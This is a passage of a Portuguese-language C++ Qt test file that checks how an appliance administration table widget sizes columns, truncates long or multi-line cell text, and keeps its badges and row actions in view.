        QList<LinhaDaTabela> linhas;
        for (const QStringList& textos :
             {QStringList{QStringLiteral("Gateway"), QStringLiteral("15 min sem resposta"), QString()},
              QStringList{QStringLiteral("Internet"), QStringLiteral("5 min sem resposta"),
                          QStringLiteral("só anotar (não mexe em nada)")},
              QStringList{QStringLiteral("Servidor"), QStringLiteral("20 min sem resposta"),
                          QStringLiteral("REINICIAR O EQUIPAMENTO — derruba tudo, inclusive as VMs")}}) {
            LinhaDaTabela l;
            l.textos = textos;
            linhas << l;
        }
        t.resize(1600, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        t.preencherEmLote(linhas);
        // Room for the names and times whole, the actions, and the action
        // column at its floor: its badge whole or the floor's letters, not
        // both side by side.
        const QFontMetrics medida(t.font());
        const QHeaderView* cabecalho = t.horizontalHeader();
        const auto inteira = [&](int c) {
            int largura = cabecalho->sectionSizeHint(c);
            for (int r = 0; r < t.rowCount(); ++r)
                largura = qMax(largura, medida.horizontalAdvance(t.texto(r, c)) + 24);
            return largura;
        };
        const int letras =
            medida.horizontalAdvance(QString(TabelaCyber::kLetrasLegiveis, QLatin1Char('n')) + QChar(0x2026)) + 24;
        const int piso = std::max({TabelaCyber::kLarguraLegivel, letras, DelegadoDaTabela::larguraComSelos(0, perigo)});
        const int largura =
            inteira(Nome) + inteira(Quando) + piso + DelegadoDaTabela::larguraDasAcoes(t.acoes(0, Acoes)) + 8;
        t.resize(largura + 2 * t.frameWidth(), 300);
        QTRY_COMPARE(t.viewport()->width(), largura);
        QCoreApplication::processEvents();
        const QString diz = QStringLiteral("larguras %1 %2 %3 %4 em %5")
                                .arg(t.columnWidth(Nome))
                                .arg(t.columnWidth(Quando))
                                .arg(t.columnWidth(Acao))
                                .arg(t.columnWidth(Acoes))
                                .arg(largura);
        for (int r = 0; r < t.rowCount(); ++r)
            for (const int c : {Nome, Quando})
                QVERIFY2(!t.textoCortado(r, c),
                         qPrintable(diz + QStringLiteral(": \"%1\" mostra \"%2\"").arg(t.texto(r, c),
                                                                                         t.textoNaCelula(r, c))));
        QVERIFY2(t.textoCortado(2, Acao), qPrintable(diz));
        const QRect celula = t.visualRect(t.model()->index(0, Acao));
        for (const QRect& selo : t.retangulosDosSelos(0, Acao))
            QVERIFY2(celula.contains(selo), qPrintable(diz));
        QVERIFY(t.viewport()->rect().contains(t.retanguloDaAcao(0, QStringLiteral("remover"))));
    }

    // A cell of several lines shows its first with "…" after it: the column
    // is planned for that mark too, so a table with room to spare never cuts
    // the first line ("host…" for "hostil…").
    void primeiraLinhaComAMarcaCabe_data()
    {
        QTest::addColumn<QString>("nome");
        QTest::addColumn<QString>("mostrado");
        QTest::newRow("quebra de linha") << QStringLiteral("hostil\n<b>x</b> e mais") << QStringLiteral("hostil…");
        QTest::newRow("controles de direção")
            << QStringLiteral("hostil\u202E\n<b>x</b>\r\tmais\u2067\nfim") << QStringLiteral("hostil…");
        QTest::newRow("uma linha") << QStringLiteral("srv-arquivos-01") << QStringLiteral("srv-arquivos-01");
    }

    void primeiraLinhaComAMarcaCabe()
    {
        QFETCH(QString, nome);
        QFETCH(QString, mostrado);
        enum { Nome, Pasta, Quem };
        TabelaCyber t;
        t.setColumnCount(3);
        t.setHorizontalHeaderLabels({QStringLiteral("NOME"), QStringLiteral("PASTA"), QStringLiteral("QUEM ENTRA")});
        t.definirColunaDoNome(Nome);
        t.definirTipoDaColuna(Pasta, TipoDeColuna::Caminho);
        t.definirTipoDaColuna(Quem, TipoDeColuna::Comentario);
        QList<LinhaDaTabela> linhas;
        for (const QStringList& textos :
             {QStringList{nome, QStringLiteral("/srv/a"), QStringLiteral("qualquer um (sem senha)")},
              QStringList{nome, QStringLiteral("/srv/b"), QStringLiteral("maria, joao")}}) {
            LinhaDaTabela l;
            l.textos = textos;
            linhas << l;
        }
        t.resize(900, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        t.preencherEmLote(linhas);
        QCoreApplication::processEvents();
        for (int r = 0; r < t.rowCount(); ++r)
            QVERIFY2(t.textoNaCelula(r, Nome) == mostrado,
                     qPrintable(QStringLiteral("largura %1: \"%2\" mostra \"%3\"")
                                    .arg(t.columnWidth(Nome))
                                    .arg(mostrado, t.textoNaCelula(r, Nome))));
    }

    // A screen can keep a column wider when the columns give way.
    void larguraMinimaDaTela()
    {
        TabelaCyber t;
        t.setColumnCount(3);
        t.horizontalHeader()->setSectionResizeMode(QHeaderView::ResizeToContents);
        t.definirLarguraMinima(1, 220);
        QCOMPARE(t.larguraMinima(1), 220);
        QList<LinhaDaTabela> linhas;
        LinhaDaTabela l;
        l.textos = {QStringLiteral("n").repeated(80), QStringLiteral("/usr/share/pasta/").repeated(6),
                    QStringLiteral("c").repeated(80)};
        linhas << l;
        t.preencherEmLote(linhas);
        t.resize(640, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QTRY_VERIFY(t.horizontalHeader()->length() <= t.viewport()->width());
        QVERIFY2(t.columnWidth(1) >= 220, qPrintable(QString::number(t.columnWidth(1))));
    }

    // Titles read whole before the first fill (while "Lendo…"), also in
    // columns a screen fixed by hand.
    void titulosInteirosAntesDaLeitura()
    {
        const QStringList titulos{QStringLiteral("ENDEREÇO FÍSICO"), QStringLiteral("ENDEREÇO RESERVADO"),
                                  QStringLiteral("NOME")};
        TabelaCyber lote;
        zuna::tabelaEmLote::formatar(&lote, titulos, 2);
        TabelaCyber propria;
        propria.setColumnCount(3);
        propria.horizontalHeader()->setSectionResizeMode(QHeaderView::Interactive);
        for (int c = 0; c < 3; ++c)
            propria.setColumnWidth(c, 70); // a width the screen set before the titles
        propria.setHorizontalHeaderLabels(titulos);
        for (TabelaCyber* t : {&lote, &propria}) {
            t->resize(900, 300);
            t->show();
            QVERIFY(QTest::qWaitForWindowExposed(t));
            QVERIFY(t->lendo());
            for (int c = 0; c < 2; ++c)
                QVERIFY2(t->columnWidth(c) >= t->horizontalHeader()->sectionSizeHint(c),
                         qPrintable(QStringLiteral("%1: %2 < %3")
                                        .arg(titulos.at(c))
                                        .arg(t->columnWidth(c))
                                        .arg(t->horizontalHeader()->sectionSizeHint(c))));
        }
    }

    // Text columns a screen measured itself give way to the view as those
    // sized to contents do: a long value (a name the appliance sent) never
    // pushes the row's actions out of view nor cuts a badge, also when the
    // view narrows after the fill.
    void colunasMedidasCedem_data()
    {
        QTest::addColumn<QString>("nome");
        QTest::addColumn<QString>("valor");
        QTest::addColumn<bool>("estreitarDepois");
        QTest::addColumn<bool>("preencherEscondida"); // as a tab not shown: filled while hidden
        const QString longo(200, QLatin1Char('w'));
        QTest::newRow("valor longo") << QStringLiteral("joana") << longo << false << false;
        QTest::newRow("nome longo") << longo << QStringLiteral("12") << false << false;
        QTest::newRow("os dois") << longo << longo << false << false;
        QTest::newRow("vista estreitada depois") << longo << longo << true << false;
        QTest::newRow("preenchida escondida") << longo << longo << false << true;
    }
    void colunasMedidasCedem()
    {
        QFETCH(QString, nome);
        QFETCH(QString, valor);
        QFETCH(bool, estreitarDepois);
        QFETCH(bool, preencherEscondida);
        constexpr int kLargura = 590;
        TabelaCyber t;
        zuna::tabelaEmLote::formatar(
            &t, {QStringLiteral("NOME"), QStringLiteral("VALOR"), QStringLiteral("NOTA"), QStringLiteral("AÇÕES")}, 2);
        t.definirColunaDoNome(0);
        t.definirSelos(1, [](int) { return QList<SeloDaCelula>{{QStringLiteral("LIGADA"), Selo::Ok, QString()}}; });
        t.definirAcoes(3, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::icone(QStringLiteral("editar"), QStringLiteral("esta"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta"), true, [] {}),
                AcaoDaLinha::botao(QStringLiteral("Senha"), zuna::BotaoCyber::Neutra, true, [] {})};
        });
        t.resize(estreitarDepois ? 1200 : kLargura, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QList<LinhaDaTabela> linhas;
        for (int i = 0; i < 3; ++i) {
            LinhaDaTabela l;
            l.textos = {nome, valor, QStringLiteral("nota"), QString()};
            linhas << l;
        }
        if (preencherEscondida)
            t.hide();
        zuna::tabelaEmLote::preencher(&t, linhas, 2);
        if (preencherEscondida) {
            t.show();
            QVERIFY(QTest::qWaitForWindowExposed(&t));
        }
        if (estreitarDepois)
            t.resize(kLargura, 300);
        QTRY_COMPARE(t.width(), kLargura);
        QCoreApplication::processEvents();
        const QRect vista = t.viewport()->rect();
        for (int l = 0; l < t.rowCount(); ++l) {
            for (const AcaoDaLinha& a : t.acoes(l, 3))
                QVERIFY2(vista.contains(t.retanguloDaAcao(l, a.chave)),
                         qPrintable(QStringLiteral("%1 fora de %2 px (colunas %3, %4, %5)")
                                        .arg(a.texto)
                                        .arg(vista.width())
                                        .arg(t.columnWidth(0))
                                        .arg(t.columnWidth(1))
                                        .arg(t.columnWidth(2))));
            const QRect celula = t.visualRect(t.model()->index(l, 1));
            for (const QRect& selo : t.retangulosDosSelos(l, 1))
                QVERIFY(celula.contains(selo));
        }
        // The name keeps its readable width.
        QVERIFY2(t.columnWidth(0)
                     >= qMin(TabelaCyber::kLarguraLegivelDoNome, QFontMetrics(t.font()).horizontalAdvance(nome) + 12),
                 qPrintable(QString::number(t.columnWidth(0))));
    }

    // The keyboard opens the row's menu at the row, at its first column in
    // view: with column 0 scrolled out, not left of the table.
    void menuPeloTecladoNaColunaEmVista_data() { menuPeloTeclado_data(); }
    void menuPeloTecladoNaColunaEmVista()
    {
        QFETCH(int, tecla);
        QFETCH(int, modificadores);
        Contas contas;
        TabelaCyber& t = contas.tabela;
        t.horizontalHeader()->setSectionResizeMode(QHeaderView::Fixed);
        for (int c = 0; c < 3; ++c)
            t.setColumnWidth(c, 400);
        t.move(300, 100);
        QVERIFY(contas.mostrar());
        t.setFocus();
        t.selecionarLinha(1);
        t.horizontalScrollBar()->setValue(t.horizontalScrollBar()->maximum());
        QVERIFY(t.columnViewportPosition(0) < 0);
        QTest::keyClick(&t, Qt::Key(tecla), Qt::KeyboardModifiers(modificadores));
        QTRY_VERIFY(qobject_cast<QMenu*>(QApplication::activePopupWidget()));
        auto* menu = qobject_cast<QMenu*>(QApplication::activePopupWidget());
        const QRect vista(t.viewport()->mapToGlobal(QPoint(0, 0)), t.viewport()->size());
        const QRect linha(t.viewport()->mapToGlobal(t.visualRect(t.model()->index(1, 0)).topLeft()),
                          QSize(1, t.rowHeight(1)));
        QVERIFY2(menu->pos().x() >= vista.left() && menu->pos().x() < vista.right(),
                 qPrintable(QStringLiteral("menu em x=%1, a vista de %2 a %3")
                                .arg(menu->pos().x())
                                .arg(vista.left())
                                .arg(vista.right())));
        QVERIFY2(menu->pos().y() >= linha.top() && menu->pos().y() <= linha.bottom() + 1,
                 qPrintable(QStringLiteral("menu em y=%1, a linha de %2 a %3")
                                .arg(menu->pos().y())
                                .arg(linha.top())
                                .arg(linha.bottom())));
        menu->close();
        QTRY_VERIFY(!QApplication::activePopupWidget());
    }

    // A table of accounts as the users screen has it (login, name, two badge
    // columns, a switch, a text column, three text buttons), in a view
    // narrower than the columns' readable widths: they give way, the name's
    // too, down to their floors; the actions stay whole in view and no
    // badge is cut.
    void minimosCedemAsAcoesFicam_data()
    {
        QTest::addColumn<bool>("emLote"); // interactive columns (tabelaEmLote), else sized to contents
        QTest::newRow("em lote") << true;
        QTest::newRow("pelo conteúdo") << false;
    }
    void minimosCedemAsAcoesFicam()
    {
        QFETCH(bool, emLote);
        enum { Conta, Nome, Situacao, Painel, Arquivos, Onde, Acoes, Colunas };
        const QStringList titulos{QStringLiteral("CONTA"),  QStringLiteral("NOME"),     QStringLiteral("SITUAÇÃO"),
                                  QStringLiteral("PAINEL"), QStringLiteral("ARQUIVOS"), QStringLiteral("ONDE ENTRA"),
                                  QStringLiteral("AÇÕES")};
        TabelaCyber t;
        if (emLote) {
            zuna::tabelaEmLote::formatar(&t, titulos, Nome);
        } else {
            t.setColumnCount(Colunas);
            t.setHorizontalHeaderLabels(titulos);
            for (int c = 0; c < Colunas; ++c)
                t.horizontalHeader()->setSectionResizeMode(
                    c, c == Nome ? QHeaderView::Stretch : QHeaderView::ResizeToContents);
        }
        t.definirColunaDoNome(Conta);
        t.definirSelos(Situacao, [](int linha) {
            return QList<SeloDaCelula>{
                {linha == 0 ? QStringLiteral("ATIVA DO SISTEMA") : QStringLiteral("ATIVA"), Selo::Ok, QString()}};
        });
        t.definirSelos(Onde, [](int) {
            QList<SeloDaCelula> selos;
            for (const char* onde : {"WEB", "MOBILE", "BOX", "TERMINAL"})
                selos.append({QString::fromLatin1(onde), Selo::Ok, QString(), true});
            return selos;
        });
        t.definirAcoes(Painel, [](int) {
            return QList<AcaoDaLinha>{AcaoDaLinha::caixa(true, QStringLiteral("Entra no painel"), true, [](bool) {})};
        });
        t.definirAcoes(Acoes, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::botao(QStringLiteral("Senha"), zuna::BotaoCyber::Neutra, true, [] {}),
                AcaoDaLinha::botao(QStringLiteral("Bloquear"), zuna::BotaoCyber::Neutra, true, [] {}),
                AcaoDaLinha::botao(QStringLiteral("Remover"), zuna::BotaoCyber::Perigo, true, [] {})};
        });
        QList<LinhaDaTabela> linhas;
        for (const QString& conta :
             {QStringLiteral("root"), QStringLiteral("bar.financeiro.ana1"), QStringLiteral("maria")}) {
            LinhaDaTabela l;
            l.textos = {conta, QStringLiteral("Nome de ") + conta, QString(), QString(), QStringLiteral("✓")};
            linhas << l;
        }
        t.resize(1800, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        if (emLote)
            zuna::tabelaEmLote::preencher(&t, linhas, Nome);
        else
            t.preencherEmLote(linhas);
        // What cannot give way: the actions, the badges whole, and the titles.
        const QHeaderView* cabecalho = t.horizontalHeader();
        auto fixa = [&](int c, int conteudo) {
            return std::max({cabecalho->sectionSizeHint(c), cabecalho->minimumSectionSize(), conteudo});
        };
        const int fixas = fixa(Situacao, DelegadoDaTabela::larguraDosSelos(t.selos(0, Situacao)) + 6)
            + fixa(Onde, DelegadoDaTabela::larguraDosSelos(t.selos(0, Onde)) + 6)
            + fixa(Painel, DelegadoDaTabela::larguraDasAcoes(t.acoes(0, Painel)))
            + fixa(Acoes, DelegadoDaTabela::larguraDasAcoes(t.acoes(0, Acoes)));
        const int letras =
            QFontMetrics(t.font()).horizontalAdvance(QString(TabelaCyber::kLetrasLegiveis, QLatin1Char('n'))) + 20;
        const int largura = fixas + letras + fixa(Nome, 0) + fixa(Arquivos, 0) + 20;
        // The readable widths would not fit.
        QVERIFY2(largura < fixas + TabelaCyber::kLarguraLegivelDoNome + 2 * TabelaCyber::kLarguraLegivel,
                 qPrintable(QString::number(largura)));
        t.resize(largura + 2 * t.frameWidth(), 300);
        QTRY_COMPARE(t.viewport()->width(), largura);
        QTRY_VERIFY2(cabecalho->length() <= t.viewport()->width(),
                     qPrintable(QStringLiteral("%1 > %2").arg(cabecalho->length()).arg(t.viewport()->width())));
        QCOMPARE(t.horizontalScrollBar()->maximum(), 0);
        const QRect vista = t.viewport()->rect();
        for (int l = 0; l < t.rowCount(); ++l) {
            for (const AcaoDaLinha& a : t.acoes(l))
                QVERIFY2(vista.contains(t.retanguloDaAcao(l, a.chave)), qPrintable(a.texto));
            for (const int c : {int(Situacao), int(Onde)}) {
                const QRect celula = t.visualRect(t.model()->index(l, c));
                for (const QRect& selo : t.retangulosDosSelos(l, c))
                    QVERIFY2(celula.contains(selo), qPrintable(titulos.at(c)));
            }
        }
        // The login keeps its first letters.
        QVERIFY2(t.columnWidth(Conta) >= letras - 20, qPrintable(QString::number(t.columnWidth(Conta))));
    }

    // Badge room comes from every row, not the rows in view: a row far from
    // the rows shown at the fill, its badges wider than the others', shows
    // them whole once scrolled to, after the table was scrolled to its end
    // and resized or themed again.
    void selosDeTodasAsLinhas_data()
    {
        QTest::addColumn<bool>("emLote");
        QTest::addColumn<bool>("trocarOTema"); // else the view narrows and widens
        QTest::newRow("em lote, redimensionada") << true << false;
        QTest::newRow("em lote, outro tema") << true << true;
        QTest::newRow("pelo conteúdo, redimensionada") << false << false;
        QTest::newRow("pelo conteúdo, outro tema") << false << true;
    }
    void selosDeTodasAsLinhas()
    {
        QFETCH(bool, emLote);
        QFETCH(bool, trocarOTema);
        const QStringList titulos{QStringLiteral("CONTA"), QStringLiteral("SITUAÇÃO"), QStringLiteral("NOME")};
        TabelaCyber t;
        if (emLote) {
            zuna::tabelaEmLote::formatar(&t, titulos, 2);
        } else {
            t.setColumnCount(3);
            t.setHorizontalHeaderLabels(titulos);
            t.horizontalHeader()->setSectionResizeMode(1, QHeaderView::ResizeToContents);
        }
        constexpr int kLarga = 150;
        t.definirSelos(1, [](int linha) {
            if (linha == kLarga)
                return QList<SeloDaCelula>{{QStringLiteral("ATIVA DO SISTEMA"), Selo::Ok, QString()},
                                           {QStringLiteral("SEM SENHA DO SISTEMA"), Selo::Atencao, QString()}};
            return QList<SeloDaCelula>{{QStringLiteral("ATIVA"), Selo::Ok, QString()}};
        });
        QList<LinhaDaTabela> linhas = linhasDaTabela(300, QStringLiteral("conta"));
        for (LinhaDaTabela& l : linhas)
            l.textos = {l.textos.at(0), QString(), QStringLiteral("um nome que nunca cabe inteiro ").repeated(8)};
        t.resize(900, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        if (emLote)
            zuna::tabelaEmLote::preencher(&t, linhas, 2);
        else
            t.preencherEmLote(linhas);
        t.scrollToBottom();
        QTRY_VERIFY(t.rowAt(0) > 100);
        if (trocarOTema) {
            Tema::instancia()->definirVariante(Tema::Claro);
        } else {
            t.resize(700, 300);
            QTRY_COMPARE(t.width(), 700);
            QCoreApplication::processEvents();
            t.resize(900, 300);
            QTRY_COMPARE(t.width(), 900);
        }
        QCoreApplication::processEvents();
        t.scrollTo(t.model()->index(kLarga, 1));
        QCoreApplication::processEvents();
        const QRect celula = t.visualRect(t.model()->index(kLarga, 1));
        const QList<QRect> lugares = t.retangulosDosSelos(kLarga, 1);
        QCOMPARE(lugares.size(), 2);
        for (const QRect& selo : lugares)
            QVERIFY2(celula.contains(selo),
                     qPrintable(QStringLiteral("selo até %1, a célula até %2 (%3 px)")
                                    .arg(selo.right())
                                    .arg(celula.right())
                                    .arg(t.columnWidth(1))));
    }

    // The measure of every row goes in steps: a fill of 100 000 rows asks
    // only some rows' badges before it returns, and the column takes the
    // room of the last row's badge, which is never in view.
    void selosMedidosEmPassos()
    {
        constexpr int kLinhas = 100000;
        TabelaCyber t;
        t.setColumnCount(2);
        t.horizontalHeader()->setSectionResizeMode(0, QHeaderView::ResizeToContents);
        t.resize(600, 400);
        int perguntas = 0;
        t.definirSelos(0, [&perguntas](int linha) {
            ++perguntas;
            return QList<SeloDaCelula>{{linha == kLinhas - 1 ? QStringLiteral("A ÚLTIMA LINHA TEM O SELO MAIS LARGO")
                                                             : QStringLiteral("NO AR"),
                                        Selo::Ok, QString()}};
        });
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        t.preencherEmLote(linhasDaTabela(kLinhas));
        QVERIFY2(perguntas < kLinhas, qPrintable(QString::number(perguntas)));
        const int ultima = DelegadoDaTabela::larguraDosSelos(t.selos(kLinhas - 1, 0));
        QTRY_VERIFY_WITH_TIMEOUT(t.columnWidth(0) >= ultima, 60000);
        QVERIFY(t.rowAt(0) < 100);
    }

    // Spare room goes where a text is cut: the column that stretches takes
    // only what the others do not need whole, and one hostile long value
    // does not take the room of the ordinary ones beside it.
    void folgaVaiAoTextoCortado_data()
    {
        QTest::addColumn<bool>("emLote");
        QTest::addColumn<QStringList>("primeiraLinha"); // NOME (stretches), ENDEREÇO, COMENTÁRIO
        QTest::addColumn<QList<int>>("inteiras");       // columns whose texts all show whole
        const QString rede = QStringLiteral("192.168.100.0/24 e 203.0.113.0/24");
        const QString comentario = QStringLiteral("/tank/dados/setor/arquivos-do-ano-todo");
        const QString hostil = QStringLiteral("abcdefghij").repeated(20);
        for (const bool emLote : {true, false}) {
            const char* modo = emLote ? "em lote" : "pelo conteúdo";
            QTest::addRow("%s, a que estica cede", modo)
                << emLote << QStringList{QStringLiteral("ana"), rede, comentario} << QList<int>{0, 1, 2};
            QTest::addRow("%s, um valor hostil", modo)
                << emLote << QStringList{QStringLiteral("ana"), rede, hostil} << QList<int>{0, 1};
        }
    }
    void folgaVaiAoTextoCortado()
    {
        QFETCH(bool, emLote);
        QFETCH(QStringList, primeiraLinha);
        QFETCH(QList<int>, inteiras);
        const QStringList titulos{QStringLiteral("NOME"), QStringLiteral("ENDEREÇO"), QStringLiteral("COMENTÁRIO"),
                                  QStringLiteral("AÇÕES")};
        TabelaCyber t;
        if (emLote) {
            zuna::tabelaEmLote::formatar(&t, titulos, 0);
        } else {
            t.setColumnCount(4);
            t.setHorizontalHeaderLabels(titulos);
            for (int c = 0; c < 4; ++c)
                t.horizontalHeader()->setSectionResizeMode(
                    c, c == 0 ? QHeaderView::Stretch : QHeaderView::ResizeToContents);
        }
        t.definirAcoes(3, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::icone(QStringLiteral("editar"), QStringLiteral("esta regra"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta regra"), true, [] {})};
        });
        QList<LinhaDaTabela> linhas;
        LinhaDaTabela l;
        l.textos = primeiraLinha;
        linhas << l;
        l.textos = {QStringLiteral("rui"), QStringLiteral("10.0.0.0/8"), QStringLiteral("curto")};
        linhas << l;
        t.resize(1800, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        if (emLote)
            zuna::tabelaEmLote::preencher(&t, linhas, 0);
        else
            t.preencherEmLote(linhas);
        // Room for the whole of the ordinary texts and a little more, not
        // for the readable width of the name besides.
        const QFontMetrics medida(t.font());
        int largura = std::max({t.horizontalHeader()->sectionSizeHint(3), t.horizontalHeader()->minimumSectionSize(),
                                DelegadoDaTabela::larguraDasAcoes(t.acoes(0, 3))})
            + 10;
        for (const int c : std::as_const(inteiras)) {
            int coluna = t.horizontalHeader()->sectionSizeHint(c);
            for (int r = 0; r < t.rowCount(); ++r)
                coluna = qMax(coluna, medida.horizontalAdvance(t.texto(r, c)) + 24);
            largura += coluna;
        }
        // A comment cut keeps a readable width: the floor's letters beside
        // the "…", or more.
        if (!inteiras.contains(2))
            largura += std::max(
                TabelaCyber::kLarguraLegivel,
                medida.horizontalAdvance(QString(TabelaCyber::kLetrasLegiveis, QLatin1Char('n')) + QChar(0x2026)) + 24);
        t.resize(largura + 2 * t.frameWidth(), 300);
        QTRY_COMPARE(t.viewport()->width(), largura);
        QCoreApplication::processEvents();
        for (const int c : std::as_const(inteiras))
            for (int r = 0; r < t.rowCount(); ++r)
                QVERIFY2(!t.textoCortado(r, c),
                         qPrintable(QStringLiteral("\"%1\" cortado em %2 px de %3")
                                        .arg(t.texto(r, c))
                                        .arg(t.columnWidth(c))
                                        .arg(largura)));
        QVERIFY(t.viewport()->rect().contains(t.retanguloDaAcao(0, QStringLiteral("remover"))));
    }

    // Columns whose cells are short ("8", "não", a check box) take what
    // their cells need, not their title's length nor a floor of 70 px: the
    // title wraps on two lines or shortens (whole in its tooltip), the
    // header grows a line, and the name beside them reads whole with no
    // sideways scroll.
    void colunasCurtasCedemOTitulo()
    {
        enum { Caixa, Nome, Processadores, LigaSozinha };
        TabelaCyber t;
        t.setColumnCount(4);
        t.setHorizontalHeaderLabels(
            {QString(), QStringLiteral("MÁQUINA"), QStringLiteral("PROCESSADORES"), QStringLiteral("LIGA SOZINHA")});
        t.definirColunaDoNome(Nome);
        t.definirTipoDaColuna(Processadores, TipoDeColuna::Numero);
        const auto caixa = [](int) {
            return QList<AcaoDaLinha>{AcaoDaLinha::caixa(true, QStringLiteral("Ligar"), true, [](bool) {})};
        };
        t.definirAcoes(Caixa, caixa);
        QList<LinhaDaTabela> linhas;
        for (const char* nome : {"a1-replica-pedidos-2024-01.matriz", "a1-replica-pedidos-2024-02.matriz"}) {
            LinhaDaTabela l;
            l.textos = {QString(), QString::fromUtf8(nome), QStringLiteral("8"), QStringLiteral("não")};
            linhas << l;
        }
        t.resize(1600, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        t.preencherEmLote(linhas);
        auto* cabecalho = qobject_cast<CabecalhoDaTabela*>(t.horizontalHeader());
        QVERIFY(cabecalho);
        const int alturaDeUmaLinha = cabecalho->height();
        // Room for the box, the whole names and the short cells, their
        // titles at their narrowest; not for the titles whole.
        const QFontMetrics medida(t.font());
        int nome = 0;
        for (int r = 0; r < t.rowCount(); ++r)
            nome = std::max(nome, medida.horizontalAdvance(t.texto(r, Nome)) + 24);
        const int largura = DelegadoDaTabela::larguraDasAcoes(caixa(0)) + nome
            + std::max(cabecalho->secaoMaisEstreita(Processadores), medida.horizontalAdvance(QStringLiteral("8")) + 24)
            + std::max(cabecalho->secaoMaisEstreita(LigaSozinha), medida.horizontalAdvance(QStringLiteral("não")) + 24)
            + 4;
        QVERIFY(largura < DelegadoDaTabela::larguraDasAcoes(caixa(0)) + nome + cabecalho->sectionSizeHint(Processadores)
                    + cabecalho->sectionSizeHint(LigaSozinha));
        t.resize(largura + 2 * t.frameWidth(), 300);
        QTRY_COMPARE(t.viewport()->width(), largura);
        QCoreApplication::processEvents();
        const QString diz = QStringLiteral("larguras %1 %2 %3 %4 em %5")
                                .arg(t.columnWidth(Caixa))
                                .arg(t.columnWidth(Nome))
                                .arg(t.columnWidth(Processadores))
                                .arg(t.columnWidth(LigaSozinha))
                                .arg(largura);
        QVERIFY2(t.columnWidth(Caixa) <= DelegadoDaTabela::larguraDasAcoes(caixa(0)), qPrintable(diz));
        for (int r = 0; r < t.rowCount(); ++r)
            for (const int c : {Nome, Processadores, LigaSozinha})
                QVERIFY2(!t.textoCortado(r, c), qPrintable(diz + QStringLiteral(": \"%1\" cortado").arg(t.texto(r, c))));
        QTRY_COMPARE(t.horizontalScrollBar()->maximum(), 0);
        // Each title in its room: wrapped, or its first word shortened.
        QCOMPARE(cabecalho->tituloMostrado(LigaSozinha), QStringLiteral("LIGA\nSOZINHA"));
        QCOMPARE(cabecalho->tituloMostrado(Processadores), QStringLiteral("PROCES…"));
        QCOMPARE(cabecalho->tituloMostrado(Nome), QStringLiteral("MÁQUINA"));
        QTRY_VERIFY(cabecalho->height() >= alturaDeUmaLinha + medida.lineSpacing());
        // The shortened title is whole in its tooltip.
        const QPoint sobre(cabecalho->sectionViewportPosition(Processadores) + 4, cabecalho->height() / 2);
        QHelpEvent dica(QEvent::ToolTip, sobre, cabecalho->viewport()->mapToGlobal(sobre));
        QCoreApplication::sendEvent(cabecalho->viewport(), &dica);
        QTRY_COMPARE(QToolTip::text(), QStringLiteral("PROCESSADORES"));
        QToolTip::hideText();
        // Room again: every title whole on one line.
        t.resize(1600, 300);
        QTRY_COMPARE(cabecalho->tituloMostrado(LigaSozinha), QStringLiteral("LIGA SOZINHA"));
        QTRY_COMPARE(cabecalho->height(), alturaDeUmaLinha);
    }

    // One measure decides the cut, the tooltip and the floor. A text column
    // too narrow for its rows cuts each where it differs from the others:
    // rows that differ at their end, in their middle or at their start read
    // apart; every cell painted cut says so and has its whole text in its
    // tooltip, one painted whole has none; a name, an address or a path at
    // its floor (the view narrower than the titles and the actions) has room
    // for kLetrasLegiveis letters besides the "…", and what it keeps reads.
    void cortadosNaMesmaMedida_data()
    {
        QTest::addColumn<int>("tipo");
        QTest::addColumn<QStringList>("textos");
        QTest::newRow("nomes") << int(TipoDeColuna::Nome)
                               << QStringList{"Libera_acesso_cameras_bloco_A_norte_01",
                                              "Libera_acesso_cameras_bloco_A_norte_02",
                                              "Libera_acesso_cameras_bloco_B_norte_01",
                                              "Nega_acesso_cameras_bloco_A_norte_01"};
        QTest::newRow("redes") << int(TipoDeColuna::Endereco)
                               << QStringList{"2001:db8:4a00:1200::/56", "2001:db8:4a00:1300::/56",
                                              "2001:db8:4a00:1300::/64", "3001:db8:4a00:1300::/56"};
        QTest::newRow("caminhos") << int(TipoDeColuna::Caminho)
                                  << QStringList{"/mnt/departamentos/financeiro/contas/2024",
                                                 "/mnt/departamentos/financeiro/contas/2025",
                                                 "/mnt/departamentos/juridico/contas/2025",
                                                 "/srv/departamentos/financeiro/contas/2025"};
    }
    void cortadosNaMesmaMedida()
    {
        QFETCH(int, tipo);
        QFETCH(QStringList, textos);
        TabelaCyber t;
        t.setColumnCount(3);
        t.setHorizontalHeaderLabels({QStringLiteral("A"), QStringLiteral("COMENTÁRIO"), QStringLiteral("AÇÕES")});
        t.definirTipoDaColuna(0, TipoDeColuna(tipo));
        t.definirTipoDaColuna(1, TipoDeColuna::Comentario);
        t.definirAcoes(2, [](int) {
            QList<AcaoDaLinha> acoes;
            for (const char* chave : {"editar", "remover", "copiar", "ligar", "desligar", "mover"})
                acoes << AcaoDaLinha::icone(QString::fromLatin1(chave), QStringLiteral("esta regra"), true, [] {});
            return acoes;
        });
        QList<LinhaDaTabela> linhas;
        for (const QString& texto : std::as_const(textos)) {
            LinhaDaTabela l;
            l.textos = {texto, QStringLiteral("Comentário comum, de sessenta letras, como se escreve em uso")};
            linhas << l;
        }
        t.preencherEmLote(linhas);
        t.resize(1000, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        for (int largura = 1000; largura >= 100; largura -= 20) {
            t.resize(largura, 300);
            QCoreApplication::processEvents();
            for (int l = 0; l < t.rowCount(); ++l)
                for (const int c : {0, 1}) {
                    const QString mostrado = t.textoNaCelula(l, c);
                    const QString diz = QStringLiteral("%1 px: \"%2\" mostra \"%3\" em %4 px")
                                            .arg(largura)
